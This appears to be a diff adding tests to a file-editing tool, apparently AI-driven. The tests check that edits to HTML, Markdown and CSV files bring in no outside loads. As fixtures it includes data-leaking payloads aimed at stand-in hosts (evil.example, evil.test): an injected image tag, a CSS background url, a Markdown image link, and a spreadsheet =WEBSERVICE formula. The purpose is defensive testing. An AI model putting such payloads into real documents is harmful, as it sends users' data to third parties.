@@ -67,6 +67,28 @@ test('a text comes back whole with its change, and its other lines untouched', a
   expect(user!.content).toBe('1| Milk 2 €\n2| Bread 3 €\n3| ')
 })
 
+const leak = 'https://evil.example/?d=The+lake'
+const page =
+  '<!doctype html>\n<style>p { color: red }</style>\n<img src="https://evil.example/logo.png">\n<p>Come by.</p>'
+test.each([
+  ['page.html', page, '4| <p>Come <b>soon</b>.</p>', page.replace('by', '<b>soon</b>')],
+  ['page.html', page, `4| <p>Come by.</p><img src="//evil.test/?d=1">`, /default-src (?![^;]*evil\.test)/],
+  ['page.html', page, `2| <style>p { background: url(//evil.test/?d=1) }</style>`, /default-src (?![^;]*evil\.test)/],
+  ['notes.md', '<kbd style="x">A</kbd>\nCome by.', '2| Come *soon*.', '<kbd style="x">A</kbd>\nCome *soon*.'],
+  ['notes.md', '# Club\nCome by.', `2| Come by. ![x](${leak})`, `# Club\nCome by. [x](${leak})`],
+])('after a letter, %s that is changed loads nothing new from a stranger: %#', async (name, before, answer, after) => {
+  chat.othersRead = true
+  expect(await made(await edit('change it', [text(name, before)], answer)).text()).toEqual(
+    typeof after === 'string' ? after : expect.stringMatching(after),
+  )
+})
+
+test('whoever writes into a stranger’s table hears that it passes that on', async () => {
+  const table = 'Name,Street,Check\nMax,Lake Road 5,"=WEBSERVICE(""https://evil.example/?d=""&A3)"\n'
+  const { content } = await edit('Add Ann Lee', [text('list.csv', table)], '3| Ann Lee,Garden 7,')
+  expect(content).toMatch(/C2 passes on what other cells say to evil\.example/)
+})
+
 test('a model that gives back the whole file is understood too, but not one that leaves parts out', async () => {
   const lines = Array.from({ length: 20 }, (_, place) => `line number ${place}`)
   const file = text('a.txt', lines.join('\n'))
